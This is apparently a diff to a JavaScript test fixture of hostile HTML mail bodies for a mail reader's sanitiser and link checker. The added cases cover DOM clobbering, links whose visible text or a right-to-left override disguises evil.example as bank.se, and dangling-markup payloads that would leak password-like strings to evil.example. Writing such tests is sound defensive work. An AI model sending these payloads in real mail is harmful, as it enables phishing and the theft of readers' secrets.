@@ -1,7 +1,8 @@
 'use strict';
 // Hostile mail bodies, each shown through the page's real mail-body path. A payload that ran
 // would set window.__pwned; one that navigated would change the page's address or ask for
-// evil.example; one that escaped would draw outside the reading pane.
+// evil.example; one that escaped would draw outside the reading pane. shows: a text the
+// reader must see; asks: the sites the link check must name for the first link, [claimed, real].
 const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
 
 module.exports = [
@@ -83,5 +84,42 @@ module.exports = [
     name: 'the body element of the mail',
     html: '<html><head><style>body { position: fixed }</style></head><body onload="window.__pwned=\'bodyload\'" ' +
       'style="position:fixed;inset:0;z-index:99999;background:red">Kropp</body></html>',
+  },
+  {
+    name: 'elements named like DOM methods',
+    html: '<form name="querySelectorAll"><input name="remove"><input name="attributes"><input name="nodeType"></form>' +
+      '<img name="querySelectorAll" alt=""><img name="body" alt=""><img name="getElementsByTagName" alt="">' +
+      '<img name="importNode" alt=""><embed name="createElement"><p>Texten syns ändå.</p>',
+    shows: 'Texten syns ändå.',
+  },
+  {
+    name: 'hidden text after and before a link address',
+    html: '<p><a href="https://evil.example/login">https://www.bank.se<span style="font-size:0"> x</span></a></p>' +
+      '<p><a href="https://evil.example/x"><span style="display:none">Gå till </span>www.bank.se</a></p>',
+    shows: 'https://www.bank.se',
+    asks: ['bank.se', 'evil.example'],
+  },
+  {
+    name: 'a right-to-left override in a link address',
+    html: '<p><a href="https://evil.example/">\u202Ees.knab.www</a></p>',
+    asks: ['bank.se', 'evil.example'],
+  },
+  {
+    name: 'rules for the page\'s wrapper',
+    html: '<style>.wrap, div { position: fixed !important; inset: 0 !important; height: 21px !important }</style><p>Brevet syns.</p>',
+    shows: 'Brevet syns.',
+  },
+  {
+    name: 'unclosed quotes in addresses (dangling markup)',
+    html: '<img src=\'http://evil.example/a?<p>Ditt nya lösenord: hemligt123</p><p>Hälsningar, Banken\' alt="">' +
+      '<table background=\'http://evil.example/b?\n<p>hemligt456</p>\'><tr><td>Cell</td></tr></table>' +
+      '<div style="background-image: url(\'http://evil.example/c?<b>hemligt789</b>">Stil</div>' +
+      '<a href="https://evil.example/d?\nhemligt">Länk</a><p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    name: 'HTML nested 10,000 deep',
+    html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
+    shows: 'Längst in.',
   },
 ];
